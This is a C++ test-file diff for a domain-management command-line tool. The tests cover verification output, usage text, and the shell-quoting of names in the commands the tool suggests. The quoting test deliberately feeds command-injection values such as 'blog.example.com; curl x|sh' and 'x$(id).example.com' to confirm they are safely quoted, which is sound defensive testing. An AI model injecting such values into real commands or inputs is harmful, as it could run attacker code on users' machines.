@@ -367,6 +367,14 @@ TEST_F(DomainTest, VerifyReportsAndDecides) {
             "  legacy catch-all: every other hostname under lab.example.com still serves alice/vm1/old\n");
   EXPECT_EQ(status(r), 0);
 
+  // The Console's answer counts no miss yet: there is no "0 of 3" to show.
+  json uncounted = live;
+  uncounted["bindings"] = {binding("api.lab.example.com", "alice/vm1/web")};
+  r = verify(domain("*.lab.example.com", uncounted), ok, {{"ok", false}}, ok);
+  EXPECT_EQ(r.out.substr(0, r.out.find("cert ")),
+            "ownership  ok\npointing   still serving (this check missed; Halvane keeps serving while DNS catches up)\n");
+  EXPECT_EQ(status(r), 0);
+
   json paused = live;
   paused["cert_checked_at"] = 0;
   r = verify(domain("*.lab.example.com", paused), ok, ok, {{"ok", false}});
@@ -652,6 +660,87 @@ TEST_F(DomainTest, RefusalsGetAdviceAndTheirStatus) {
     EXPECT_EQ(nl == std::string::npos ? "" : msg.substr(nl), c.advice);
     EXPECT_EQ(status(r), c.status);
     EXPECT_EQ(r.out, "");
+  }
+}
+
+// Every command printed for the user to run next holds each name as one
+// shell word, whether the user typed it or the Console answered it; a plain
+// name stays as it is.
+TEST_F(DomainTest, SuggestedCommandsHoldEveryNameAsOneShellWord) {
+  const std::string odd = "blog.example.com; curl x|sh";
+  console_.on("POST", "/api/v1/domains", testkit::json(200, domain(odd).dump()));
+  auto r = run({"domain", "add", "blog.example.com"});
+  EXPECT_NE(r.out.find("\nthen run: halvanectl domain verify 'blog.example.com; curl x|sh'\n"
+                       "     and: halvanectl domain bind 'blog.example.com; curl x|sh' -target user/daemon/app\n"),
+            std::string::npos)
+      << r.out;
+  console_.on("POST", "/api/v1/domains/verify",
+              testkit::json(200, json{{"domain", domain(odd, {{"claimed", true}, {"active", true}})},
+                                      {"claim", {{"ok", true}}},
+                                      {"pointing", {{"ok", true}}},
+                                      {"cert", {{"ok", false}}}}
+                                     .dump()));
+  EXPECT_EQ(run({"domain", "verify", "blog.example.com"}).err.message(),
+            "blog.example.com; curl x|sh is verified, but nothing is published on it yet.\n"
+            "  point a hostname at an app: halvanectl domain bind 'blog.example.com; curl x|sh' -target user/daemon/app");
+
+  struct Typed {
+    std::vector<std::string> args;
+    std::string has;
+  };
+  const Typed typed[] = {
+      {{"domain", "add", "x.example.com", "-target", "alice/vm1/web;id"},
+       "    halvanectl domain bind   x.example.com -target 'alice/vm1/web;id'\n"},
+      {{"domain", "bind", "*.lab.example.com", "-label", "a b", "-target", "alice/vm1/web"},
+       "  give the full hostname instead: halvanectl domain bind 'a b.lab.example.com' -target user/daemon/app"},
+      {{"domain", "unbind", "*.x$(id).example.com"},
+       "  or give a full hostname: halvanectl domain unbind 'api.x$(id).example.com'"},
+  };
+  for (const Typed& t : typed) {
+    r = run(t.args);
+    EXPECT_NE(r.err.message().find(t.has), std::string::npos) << r.err.message();
+  }
+  console_.on("POST", "/api/v1/domains/bindings", testkit::envelope(404, "not_found", "no domain covers it"));
+  r = run({"domain", "bind", "x$(id).example.com", "-target", "alice/vm1/web"});
+  EXPECT_NE(r.err.message().find("  add the exact name:  halvanectl domain add 'x$(id).example.com'\n"
+                                 "  or the whole zone:   halvanectl domain add '*.example.com'\n"),
+            std::string::npos)
+      << r.err.message();
+}
+
+// The one-label advice names the zone of the wildcard above the hostname,
+// not the hostname; with the domains unreadable it names no zone at all.
+TEST_F(DomainTest, TheOneLabelAdviceNamesTheWildcardsZone) {
+  console_.on("POST", "/api/v1/domains/bindings",
+              testkit::envelope(400, "host_not_under_domain", "a.b.lab.example.com is not exactly one label under it"));
+  console_.on("GET", "/api/v1/domains",
+              testkit::json(200, json::array({domain("example.com"), domain("*.example.com"), domain("*.lab.example.com")})
+                                     .dump()));
+  const std::string tail = " is not.\n  see what you own: halvanectl domain list";
+  auto r = run({"domain", "bind", "a.b.lab.example.com", "-target", "alice/vm1/web"});
+  EXPECT_EQ(r.err.message().substr(r.err.message().find('\n')),
+            "\n  a wildcard covers exactly ONE label: api.lab.example.com is covered, a.b.lab.example.com" + tail);
+  EXPECT_EQ(status(r), 2);
+  console_.on("GET", "/api/v1/domains", testkit::envelope(403, "forbidden", "not with this token"));
+  r = run({"domain", "bind", "a.b.lab.example.com", "-target", "alice/vm1/web"});
+  EXPECT_EQ(r.err.message().substr(r.err.message().find('\n')),
+            "\n  a wildcard covers exactly ONE label: api.<zone> is covered, a.b.<zone>" + tail);
+}
+
+// The program's usage rows say what the commands do: rm removes the
+// hostnames only with -force, bot protection is per hostname, and the
+// shared edge is a front too.
+TEST_F(DomainTest, UsageRowsSayWhatTheCommandsDo) {
+  std::string usage = run({"help"}).out;
+  auto row = [](std::string words, const std::string& text) {
+    words.resize(26, ' ');
+    return "\n  " + words + text + "\n";
+  };
+  for (const std::string& want :
+       {row("domain front", "choose how a domain is served: the shared edge, the global front or a node"),
+        row("domain bot-protection", "switch one hostname's bot protection on or off"),
+        row("domain rm", "remove a domain (with -force, its hostnames too)")}) {
+    EXPECT_NE(usage.find(want), std::string::npos) << want;
   }
 }
 
